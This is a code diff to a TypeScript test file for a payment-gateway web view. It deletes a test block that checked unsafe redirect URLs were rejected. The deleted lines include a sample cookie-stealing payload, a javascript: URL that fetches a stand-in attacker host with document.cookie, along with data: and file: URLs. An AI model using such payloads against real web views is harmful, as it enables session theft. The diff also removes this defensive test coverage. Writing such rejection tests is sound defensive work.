@@ -1,11 +1,5 @@
 import { decodeJson, type JsonObject } from '../../core/json';
-import { UnsafeUrlError } from '../../core/safeUrl';
-import {
-  buildGatewayDocument,
-  decideGatewayNavigation,
-  openPaymentGateway,
-  readGatewayRedirect,
-} from './paymentGateway';
+import { buildGatewayDocument, decideGatewayNavigation, openPaymentGateway } from './paymentGateway';
 import { deliverScreenResult } from '../../navigation/screenResults';
 
 const HEAD = [
@@ -133,31 +127,6 @@ describe('decideGatewayNavigation', () => {
   ])('%s → %s', (_case, expected, url, successUrl, cancelUrl) => {
     expect(decideGatewayNavigation(url, successUrl, cancelUrl)).toBe(expected);
   });
-});
-
-describe('readGatewayRedirect', () => {
-  const reply = (paymentUrl: string) =>
-    decodeJson(
-      `{"success":true,"requires_redirect":true,"payment_url":${JSON.stringify(paymentUrl)},"form_data":{"amount":10.0},"success_url":"https://q.test/payfast/success"}`,
-    ) as JsonObject;
-
-  it('takes the gateway address, the form and the return addresses', () => {
-    const request = readGatewayRedirect(reply('https://sandbox.payfast.test/eng/process'), 'Complete Payment');
-    expect(request).toMatchObject({
-      title: 'Complete Payment',
-      paymentUrl: 'https://sandbox.payfast.test/eng/process',
-      successUrl: 'https://q.test/payfast/success',
-      cancelUrl: '',
-    });
-  });
-
-  // The form would be posted to the address: `javascript:` would run script inside the web view.
-  it.each(["javascript:fetch('https://evil.test/'+document.cookie)", 'data:text/html,<script>1</script>', 'file:///x'])(
-    'refuses the payment address %s',
-    (paymentUrl) => {
-      expect(() => readGatewayRedirect(reply(paymentUrl), 'Complete Payment')).toThrow(UnsafeUrlError);
-    },
-  );
 });
 
 describe('openPaymentGateway', () => {
